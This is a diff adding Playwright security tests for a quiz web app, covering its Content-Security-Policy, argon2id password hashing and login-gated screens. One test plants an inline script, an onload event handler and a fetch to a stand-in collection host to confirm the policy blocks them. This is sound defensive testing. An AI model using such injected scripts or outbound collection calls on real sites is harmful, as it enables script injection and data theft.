@@ -1,0 +1,186 @@
+// Nobody let in: the page runs only the app's own code, passwords are kept only as argon2id
+// hashes and show up nowhere, and no screen that needs a login can be reached without one.
+import { expect, test, type Page } from '@playwright/test';
+import {
+  CONTENT_SECURITY_POLICY,
+  CONTENT_SECURITY_POLICY_HEADER,
+} from '../../scripts/vite/csp-plugin';
+import { addByField, onPage } from './support/authoring-steps';
+import { capitals, choose, expectResults, option, stopTime, wait } from './support/play-steps';
+import { RAN_FLAG, expectNothingRan, violations, watchPage } from './support/safety-steps';
+import {
+  account,
+  field,
+  game,
+  logIn,
+  openApp,
+  seedStore,
+  signUp,
+  storedAccounts,
+  tap,
+} from './support/steps';
+
+const PHC = /^\$argon2id\$v=19\$m=\d+,t=\d+,p=\d+\$[A-Za-z0-9+/]+\$[A-Za-z0-9+/]+$/;
+
+test.describe('the Content-Security-Policy', () => {
+  test('comes with the page, as a meta tag and a header, and with the service worker', async ({
+    page,
+  }) => {
+    const response = await page.request.get('/');
+    expect(response.headers()['content-security-policy']).toBe(CONTENT_SECURITY_POLICY_HEADER);
+    const html = await response.text();
+    const meta = html.match(/<meta http-equiv="Content-Security-Policy" content="([^"]*)">/);
+    expect(meta?.[1]?.replaceAll('&#39;', "'")).toBe(CONTENT_SECURITY_POLICY);
+    // Before anything else in the page, so that it covers everything the page loads.
+    expect(html.indexOf('Content-Security-Policy')).toBeLessThan(html.indexOf('<script'));
+    const worker = await page.request.get('/sw.js');
+    expect(worker.headers()['content-security-policy']).toBe(CONTENT_SECURITY_POLICY_HEADER);
+  });
+
+  test('lets the whole app run: sign-up, logins, authoring and a play raise no violation', async ({
+    page,
+  }) => {
+    const watch = await watchPage(page);
+    const maker = await account('Maker', 'Maker pass', { creator: true, games: [capitals(1)] });
+    await openApp(page, { seed: [maker] });
+    // The password hash runs in WebAssembly, in the browser, at sign-up and at login.
+    await signUp(page, { login: 'Player', password: 'Player pass' });
+    await logIn(page, 'Player', 'Player pass');
+    await stopTime(page);
+    await choose(page, 'Capitals', 'Capital of France?');
+    await option(page, '2) Paris').click();
+    await wait(page, 3_300);
+    await expectResults(page, ['Player - 1000']);
+    await expectNothingRan(page, watch);
+
+    await page.reload();
+    await page.clock.runFor(4_000);
+    await logIn(page, 'Maker', 'Maker pass');
+    await onPage(page, 'Games');
+    await addByField(page, 'Add a game', 'Rivers');
+    await expect(page.getByText('Rivers', { exact: true })).toBeVisible();
+    await expectNothingRan(page, watch);
+  });
+
+  test('refuses a planted inline script or event handler, and requests to other hosts', async ({
+    page,
+  }) => {
+    await watchPage(page);
+    await openApp(page);
+    const fetched = await page.evaluate(async (flag) => {
+      const planted = document.createElement('script');
+      planted.textContent = `window.${flag} = 'inline script'`;
+      document.head.append(planted);
+      document.body.insertAdjacentHTML(
+        'beforeend',
+        `<img src="data:," alt="" onload="window.${flag} = 'handler'">`,
+      );
+      try {
+        await fetch('https://198.51.100.7/collect');
+        return 'sent';
+      } catch (error) {
+        return (error as Error).name;
+      }
+    }, RAN_FLAG);
+    expect(fetched).toBe('TypeError');
+    await expect
+      .poll(async () => new Set((await violations(page)).map((seen) => seen.split(' ')[0])))
+      .toEqual(new Set(['script-src-elem', 'script-src-attr', 'connect-src']));
+    expect(await page.evaluate((flag) => flag in window, RAN_FLAG)).toBe(false);
+  });
+});
+
+test.describe('passwords', () => {
+  const secret = 'Kept-§ecret 42';
+
+  test('only the hash form is stored, and the password shows in no log, page or error', async ({
+    page,
+  }) => {
+    const watch = await watchPage(page);
+    await openApp(page);
+    await signUp(page, { login: 'Keeper', password: secret, creator: true });
+    const [signedUp] = await storedAccounts(page);
+    expect(signedUp?.password).toMatch(PHC);
+
+    // A wrong password first ("nope" in the log), then the right one.
+    await field(page, 'Your login').fill('Keeper');
+    await field(page, 'Password').fill(`${secret}!`);
+    await tap(page, 'LOGIN');
+    await expect.poll(() => watch.console).toContain('debug: nope');
+    await logIn(page, 'Keeper', secret);
+    expect((await storedAccounts(page))[0]?.password).toBe(signedUp?.password);
+
+    expect(await page.content()).not.toContain(secret);
+    // The login page beneath keeps what was typed for the back action, in the field only.
+    await page.goBack();
+    await expect(field(page, 'Password')).toHaveValue(`${secret}`);
+    await expect(field(page, 'Password')).toHaveAttribute('type', 'password');
+    expect(await page.content()).not.toContain(secret);
+    for (const said of [...watch.console, ...watch.errors, ...watch.dialogs]) {
+      expect(said).not.toContain(secret);
+    }
+  });
+
+  test("an older version's password kept in the clear is hashed at the first login", async ({
+    page,
+  }) => {
+    const older = {
+      ...(await account('Elder', 'unused', { creator: true, games: [game('Kept')] })),
+      password: secret,
+    };
+    await openApp(page, { seed: [older] });
+    await logIn(page, 'Elder', secret);
+    await expect.poll(async () => (await storedAccounts(page))[0]?.password).toMatch(PHC);
+    const [upgraded] = await storedAccounts(page);
+    expect({ ...upgraded, password: '' }).toEqual({ ...older, password: '' });
+
+    await page.reload();
+    await page.clock.runFor(4_000);
+    await logIn(page, 'Elder', secret);
+    await expect(page.getByText('Kept', { exact: true })).toBeVisible();
+  });
+});
+
+test.describe('no screen without a login', () => {
+  const paths = ['/games', '/#/games', '/?page=GameCreatorScreen', '/index.html#QuestionScreen'];
+
+  for (const path of paths) {
+    test(`${path} opens the welcome page, then home, and shows no stored data`, async ({
+      page,
+    }) => {
+      await page.clock.install();
+      await seedStore(page, [await secretKeeper()]);
+      await page.goto(path);
+      await expect(page.locator('img[src*="Logo.gif"]')).toBeVisible();
+      await page.clock.runFor(4_000);
+      await expect(page.getByText('WELCOME TO OUR VELMOR')).toBeVisible();
+      await expectNoSecretShown(page);
+    });
+  }
+
+  test("the browser's back and forward after the back arrow never bring the game list back", async ({
+    page,
+  }) => {
+    await openApp(page, { seed: [await secretKeeper()] });
+    await logIn(page, 'Keeper', 'keeper pass');
+    await expect(page.getByText('Secret plans', { exact: true })).toBeVisible();
+    await tap(page, 'Back');
+    await expect(page.getByRole('heading', { name: 'LOGIN', exact: true })).toBeVisible();
+    await expectNoSecretShown(page);
+
+    for (const move of ['back', 'forward', 'back'] as const) {
+      await (move === 'back' ? page.goBack() : page.goForward());
+      await expectNoSecretShown(page);
+    }
+    await expect(page.getByText('WELCOME TO OUR VELMOR')).toBeVisible();
+  });
+});
+
+function secretKeeper() {
+  return account('Keeper', 'keeper pass', { creator: true, games: [game('Secret plans')] });
+}
+
+async function expectNoSecretShown(page: Page): Promise<void> {
+  await expect(page.getByRole('heading', { name: 'Games', exact: true })).toHaveCount(0);
+  await expect(page.getByText('Secret plans').filter({ visible: true })).toHaveCount(0);
+}
